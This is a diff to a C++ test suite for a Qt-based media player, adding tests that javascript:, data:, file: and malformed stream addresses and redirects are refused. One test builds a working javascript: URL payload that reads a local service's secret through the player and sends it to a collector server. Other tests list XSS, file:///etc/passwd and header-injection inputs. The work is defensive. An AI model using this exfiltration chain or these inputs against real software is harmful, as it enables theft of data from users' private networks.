@@ -19,6 +19,7 @@
 
 #include "player/stream_fetch.h"
 #include "player/stream_player.h"
+#include "support/loopback_server.h"
 #include "support/media_server.h"
 
 namespace qelvu {
@@ -269,7 +270,7 @@ TEST_F(PlayerTest, PagesOfOtherOriginsCannotFetchThroughThePlayer) {
   QObject::connect(view_.page(), &QWebEnginePage::loadFinished, [&](bool) { loaded = true; });
   view_.load(QUrl(QString::fromStdString(site.Url("/page.html"))));
   ASSERT_TRUE(WaitUntil([&] { return loaded; }, 20000));
-  const QString stream = StreamUrl({target.Url("/clip.mp4"), "", "", "", 0}).toString();
+  const QString stream = StreamUrl({target.Url("/clip.mp4"), "", "", "", 0, ""}).toString();
   Eval(QStringLiteral("window.answer = 'pending';"
                       "const xhr = new XMLHttpRequest();"
                       "xhr.onload = () => window.answer = 'read ' + xhr.status;"
@@ -281,11 +282,64 @@ TEST_F(PlayerTest, PagesOfOtherOriginsCannotFetchThroughThePlayer) {
   EXPECT_TRUE(target.Requests().empty());
 }
 
+// A stream target, a redirect or a web page in the pane names a "javascript:" address whose
+// script, run in the player's origin, would read a server of the user's own network through
+// /stream and send what it read elsewhere. None of them may reach a server.
+TEST_F(PlayerTest, OnlyHttpTargetsAndTheProgramsOwnPagesReachAServer) {
+  test::TLoopbackServer inner;      // the user's own service, with its secret
+  test::TLoopbackServer lure;       // where the "javascript:" address's host:port points
+  test::TLoopbackServer collector;  // where the secret would go
+  lure.AddConnection(test::TServerScript().ReadRequest().Send(
+      "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: 2\r\n\r\nhi"));
+  const std::string attack = "javascript://127.0.0.1:" + std::to_string(lure.Port()) +
+                             "/%0Afetch('/stream?url='+encodeURIComponent('" +
+                             inner.Url("/secret") + "')).then(r=>r.text()).then(t=>fetch('" +
+                             collector.Url("/?") + "'+t))";
+  const std::string player_url =
+      "qelvu-player://player/play.html?url=" +
+      QUrl::toPercentEncoding(QString::fromStdString(attack)).toStdString() +
+      "&ua=Evil%2F1.0&referer=http%3A%2F%2Fevil.example%2F";
+  std::ofstream(media_ / "frames-player.html") << "<iframe src=\"" << player_url << "\"></iframe>";
+  std::ofstream(media_ / "opens-player.html")
+      << "<script>location.href = '" << player_url << "';</script>";
+  TMediaServer site(media_);
+  site.Redirect("/live.m3u8", attack);
+
+  struct Case {
+    const char* route;
+    std::function<void()> start;
+    bool shows_failure;  // the player page itself runs and says why it does not play
+  };
+  const Case cases[] = {
+      {"playlist entry", [&] { Play(attack); }, true},
+      {"redirect of an ordinary entry", [&] { Play(site.Url("/live.m3u8")); }, true},
+      {"page in the pane frames the player",
+       [&] { view_.load(QUrl(QString::fromStdString(site.Url("/frames-player.html")))); }, false},
+      {"page in the pane navigates to the player",
+       [&] { view_.load(QUrl(QString::fromStdString(site.Url("/opens-player.html")))); }, false},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.route);
+    c.start();
+    if (c.shows_failure) {
+      const QVariantMap state = WaitForFailure();
+      EXPECT_EQ(Text(state.value("failure")), "无法播放：不支持的地址") << Describe(state);
+    }
+    // Long enough for the whole chain to have run on a build without the checks.
+    int rounds = 0;
+    WaitUntil([&] { return ++rounds > 60; }, 60000);
+    EXPECT_EQ(lure.AcceptedConnections(), 0);
+    EXPECT_EQ(inner.AcceptedConnections(), 0);
+    EXPECT_EQ(collector.AcceptedConnections(), 0);
+  }
+}
+
 TEST(StreamUrlTest, CarriesAnyTextBothWays) {
   const TStreamTarget targets[] = {
-      {"http://127.0.0.1:8080/live/index.m3u8", "", "", "", 0},
-      {"http://h/a b?x=1&y=2#frag", "Mozilla/5.0 (X11; 中文)", "http://ref/?q=a&b=%20", "", 3},
-      {"https://[2001:db8::1]:443/频道/流.m3u8?token=a%2Fb+c", "UA=1&2", "", "", 10},
+      {"http://127.0.0.1:8080/live/index.m3u8", "", "", "", 0, ""},
+      {"http://h/a b?x=1&y=2#frag", "Mozilla/5.0 (X11; 中文)", "http://ref/?q=a&b=%20", "", 3,
+       "0f3a"},
+      {"https://[2001:db8::1]:443/频道/流.m3u8?token=a%2Fb+c", "UA=1&2", "", "", 10, "t&=1"},
   };
   for (const TStreamTarget& target : targets) {
     SCOPED_TRACE(target.url);
@@ -298,9 +352,61 @@ TEST(StreamUrlTest, CarriesAnyTextBothWays) {
     EXPECT_EQ(back->user_agent, target.user_agent);
     EXPECT_EQ(back->referer, target.referer);
     EXPECT_EQ(back->hops, target.hops);
+    EXPECT_EQ(back->token, target.token);
   }
   EXPECT_FALSE(ParseStreamUrl(QUrl("qelvu-player://player/play.html?url=x")));
   EXPECT_FALSE(ParseStreamUrl(QUrl("qelvu-player://player/stream")));
+}
+
+TEST(StreamUrlTest, OnlyHttpAddressesAreFetchedOrFollowed) {
+  struct Case {
+    std::string url;
+    bool fetched;
+  };
+  const Case cases[] = {
+      {"http://127.0.0.1:8080/live.m3u8", true},
+      {"HTTPS://cdn.example/a/b.ts?x=1", true},
+      {"javascript://127.0.0.1:8080/%0Aalert(1)", false},
+      {"JavaScript:alert(1)", false},
+      {"data:text/html,<script>alert(1)</script>", false},
+      {"file:///etc/passwd", false},
+      {"ftp://127.0.0.1:21/x", false},
+      {"blob:qelvu-player://player/0", false},
+      {"http:/127.0.0.1/x", false},
+      {"http:///x", false},
+      {"//127.0.0.1/x", false},
+      {"http://h/x\r\nX-Injected: 1", false},
+      {"", false},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.url);
+    EXPECT_EQ(IsStreamAddress(c.url), c.fetched);
+  }
+
+  const TStreamTarget from{"http://a.example/live/index.m3u8", "ua", "ref", "bytes=5-", 2, "t"};
+  struct Redirect {
+    const char* location;
+    const char* next;  // nullptr: not followed
+  };
+  const Redirect redirects[] = {
+      {"seg.ts", "http://a.example/live/seg.ts"},
+      {"//b.example:81/x", "http://b.example:81/x"},
+      {"https://c.example/y", "https://c.example/y"},
+      {"javascript://127.0.0.1:8080/%0Aalert(1)", nullptr},
+      {"data:text/html,x", nullptr},
+      {"file:///etc/passwd", nullptr},
+  };
+  for (const Redirect& r : redirects) {
+    SCOPED_TRACE(r.location);
+    const std::optional<TStreamTarget> next = RedirectTarget(from, r.location);
+    ASSERT_EQ(next.has_value(), r.next != nullptr);
+    if (!next) continue;
+    EXPECT_EQ(next->url, r.next);
+    EXPECT_EQ(next->hops, 3);
+    EXPECT_EQ(next->range, "");
+    EXPECT_EQ(next->token, "t");
+    EXPECT_EQ(next->user_agent, "ua");
+  }
 }
 
 }  // namespace
